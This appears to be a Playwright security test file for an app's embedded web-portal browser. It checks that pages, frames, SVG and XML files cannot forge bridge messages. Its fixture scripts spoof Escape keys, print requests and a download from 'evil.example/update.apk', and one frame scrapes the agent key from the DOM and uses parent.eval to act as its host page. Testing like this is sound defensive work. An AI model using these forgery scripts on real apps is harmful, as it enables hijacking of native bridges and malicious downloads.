import { type Frame, type Page, expect, test } from '@playwright/test';

import { type ProxiedPortal, startProxiedPortal } from './fixturePortal';
import { closeInterstitialIfShown, expectFramePath, expectHomeStillRunning, frameOf, pageFrame, pressBack, watchPrints } from './support';

/**
 * Documents that try to speak for the app's frame, through the proxy to a stand-in portal of
 * this file's own (free ports): the page being left (it navigates, then at once posts what an
 * agent posts), an SVG and an XML file (no agent; their own scripts post), and a frame the page
 * makes. None may close the screen, print, show a download notice or step the history; the
 * user's own Escape still does what it does.
 */

/** What every forger posts: a hello (a browser Back step), the back key, a download, a print. */
const forgeries = `
function forge(target, key) {
  // The agent's channel where the document shows it (a pattern that cannot match its own text).
  var channel = /"channel":"([a-z-]+)"/.exec(document.documentElement.innerHTML || '');
  channel = channel ? channel[1] : 'kestoria-preview-agent';
  var post = function (message) {
    message.channel = channel; message.secret = 'forged'; message.agentKey = key || 'guessed'; message.frame = window.name;
    target.postMessage(message, '*');
  };
  post({ type: 'hello', url: location.href, navigationType: 'back_forward' });
  post({ type: 'key', event: 'keydown', key: 'Escape', repeat: false });
  post({ type: 'key', event: 'keyup', key: 'Escape', repeat: false });
  post({ type: 'download', url: 'http://evil.example/update.apk', handoff: true });
  post({ type: 'download', url: 'http://evil.example/update.apk' });
  post({ type: 'message', data: 'app:print-page' });
}`;

/** Moves on by its own script and, before the next page comes, forges; then stops the move. */
const leavingPage = `<!DOCTYPE html><html><head><title>Rural</title></head><body><h1 id="page-title">Leaving page</h1>
<p id="done"></p><a id="onward" href="/onward.aspx">onward</a><script>${forgeries}
addEventListener('load', function () { setTimeout(function () {
  location.href = '/next.aspx';
  forge(parent);
  window.stop();
  document.getElementById('done').textContent = 'forged';
}, 50); });
</script></body></html>`;

/** A page with a frame of its own: the frame reads the key if it can and forges as the page, which moves on. */
const framingPage = `<!DOCTYPE html><html><head><title>Urban</title></head><body><h1 id="page-title">Framing page</h1>
<p id="done"></p><a id="onward" href="/onward.aspx">onward</a><iframe id="inner" src="/inner.aspx"></iframe></body></html>`;
const innerPage = `<!DOCTYPE html><html><head><title>Inner</title></head><body><p>Inner</p><script>${forgeries}
addEventListener('load', function () { setTimeout(function () {
  var found = /"key":"([0-9a-f]+)"/.exec(document.documentElement.innerHTML);
  // As the page it is in (a frame may not move its parent itself): code of that page's realm
  // moves it, and posts with that page's window as its source.
  var outer = parent;
  outer.eval("location.href = '/next.aspx'");
  outer.Function('forge', 'key', 'forge(parent, key)')(outer.eval('(' + forge.toString() + ')'), found ? found[1] : '');
  outer.eval('stop()');
  outer.document.getElementById('done').textContent = found ? 'found the key' : 'forged';
}, 50); });
</script></body></html>`;

const svgFile = `<svg xmlns="http://www.w3.org/2000/svg" width="200" height="100"><text id="drawn" x="10" y="50">Picture</text>
<script><![CDATA[${forgeries}
forge(parent);
document.getElementById('drawn').textContent = 'forged';
]]></script></svg>`;
const xmlFile = `<?xml version="1.0"?><record xmlns:h="http://www.w3.org/1999/xhtml"><h:p id="drawn">Record</h:p>
<h:script><![CDATA[${forgeries}
forge(parent);
document.getElementById('drawn').textContent = 'forged';
]]></h:script></record>`;

const linkingPage = (path: string) => `<!DOCTYPE html><html><head><title>Property</title></head><body>
<h1 id="page-title">Linking page</h1><a id="link" href="${path}">the file</a></body></html>`;

const answers: Record<string, [type: string, body: string]> = {
  '/LandRecordRural.aspx': ['text/html; charset=utf-8', leavingPage],
  '/emilkat/GeneralReport_IDB.aspx': ['text/html; charset=utf-8', framingPage],
  '/inner.aspx': ['text/html; charset=utf-8', innerPage],
  '/next.aspx': ['text/html; charset=utf-8', '<!DOCTYPE html><title>Next</title><h1 id="page-title">Next page</h1>'],
  '/onward.aspx': ['text/html; charset=utf-8', '<!DOCTYPE html><title>Onward</title><h1 id="page-title">Onward page</h1>'],
  '/egarvipropertyror/DefaultPagePropertySearchror.aspx': ['text/html; charset=utf-8', linkingPage('/picture.svg')],
  '/OnlineAppl.aspx': ['text/html; charset=utf-8', linkingPage('/record.xml')],
  '/picture.svg': ['image/svg+xml', svgFile],
  '/record.xml': ['text/xml', xmlFile],
};

/** Answers held back until the test lets them go, by path. */
const held = new Map<string, Promise<void>>();
function holdAnswer(path: string) {
  let release = () => {};
  held.set(path, new Promise<void>((resolve) => (release = resolve)));
  return () => {
    held.delete(path);
    release();
  };
}

let portal: ProxiedPortal;

test.beforeAll(async () => {
  portal = await startProxiedPortal(async (req, res) => {
    const path = new URL(req.url ?? '/', 'http://portal.invalid').pathname;
    await held.get(path);
    const [type, body] = answers[path] ?? ['text/plain', 'missing'];
    res.writeHead(type === 'text/plain' ? 404 : 200, { 'Content-Type': type });
    res.end(body);
  });
});

test.afterAll(() => portal?.close());

async function openTileOfPreview(page: Page, tile: string) {
  await page.goto(`${portal.appOrigin}/app/`);
  await expect(page.getByTestId('home-screen')).toBeVisible();
  await page.getByTestId(`tile-${tile}`).click();
  return frameOf(page, 'full-browser');
}

const spinner = (page: Page) => page.getByTestId('portal-screen').getByTestId('loading-spinner');

/**
 * The app has taken in everything the page being left posted: the user follows the link it
 * still shows, and the page it leads to is heard and has loaded. The frame's window posts its
 * messages in order, so its agent's word of that link, and the next page's own words after it,
 * reach the app only after every forgery; the next page's bridge stand-in is gone once the
 * app's document-start script has run in it (only the app's answer to its hello sends that),
 * and the load's end, a render of the screen, comes with or after whatever the forgeries made
 * the screen render.
 */
async function followOnwardAfterForgeries(page: Page, frame: Frame) {
  // Its move stopped, its load never ends: the page being left is still what is awaited.
  await expect(spinner(page)).toBeVisible();
  await pageFrame(page, 'full-browser').locator('#onward').click();
  await expect(pageFrame(page, 'full-browser').locator('#page-title')).toHaveText('Onward page');
  await expect.poll(() => frame.evaluate(() => document.title === 'Onward' && !('ReactNativeWebView' in window))).toBe(true);
  await expect(spinner(page)).toBeHidden();
}

/** Nothing the forger posted came through: the screen is up, with no notice and no print. */
async function expectNothingForged(page: Page, printed: string[]) {
  // Read once, not waited for: the notice of a forged download would go by itself in seconds.
  expect(await page.getByTestId('portal-screen').count()).toBe(1);
  expect(await page.getByText('Download started').count()).toBe(0);
  expect(printed).toEqual([]);
}

/** The user's own Escape, pressed in the page shown, closes the screen. */
async function escapeCloses(page: Page) {
  await pageFrame(page, 'full-browser').locator('body').click({ position: { x: 5, y: 5 } });
  await pressBack(page);
  await expect(page.getByTestId('portal-screen')).toHaveCount(0);
  await closeInterstitialIfShown(page);
  await expectHomeStillRunning(page);
}

for (const [tile, label] of [
  ['Rural Land Record', 'the page being left'],
  ['Urban Land Record', 'a frame the page made, for the page being left'],
] as const) {
  test(`${label} cannot speak for the next page, and the user's Escape still closes the screen`, async ({ page }) => {
    const printed = await watchPrints(page);
    const frame = await openTileOfPreview(page, tile);
    // Its move stopped, the page stays, its agent still heard; what it forged meanwhile is gone.
    await expect(frame.locator('#done')).toHaveText('forged');
    await followOnwardAfterForgeries(page, frame);
    await expectNothingForged(page, printed);
    await escapeCloses(page);
    expect(printed).toEqual([]);
  });
}

for (const [tile, path, label] of [
  ['Property Details', '/picture.svg', 'an SVG picture'],
  ['Online Applications', '/record.xml', 'an XML file'],
] as const) {
  test(`${label}'s own script speaks for nothing, and the user's Escape still closes the screen`, async ({ page }) => {
    const printed = await watchPrints(page);
    const frame = await openTileOfPreview(page, tile);
    await expect(frame.locator('#page-title')).toHaveText('Linking page');
    // The file is held until the app has shown the link's load under way, so that the load's
    // end, which only the file's own load brings (it has no agent), is a render of the screen
    // after the file's script posted everything (it posts while it is parsed, before its load).
    const release = holdAnswer(path);
    await pageFrame(page, 'full-browser').locator('#link').click();
    await expect(spinner(page)).toBeVisible();
    release();
    await expectFramePath(frame, path);
    await expect(frame.locator('#drawn')).toHaveText('forged');
    // Served with no agent, it has an opaque origin of its own: nothing it says comes from the portal.
    expect(await frame.evaluate(() => self.origin)).toBe('null');
    await expect(spinner(page)).toBeHidden();
    await expectNothingForged(page, printed);
    // The file has no agent: the app keeps the keys, and Escape is the back request.
    await pressBack(page);
    await expect(page.getByTestId('portal-screen')).toHaveCount(0);
    await closeInterstitialIfShown(page);
    await expectHomeStillRunning(page);
    expect(printed).toEqual([]);
  });
}
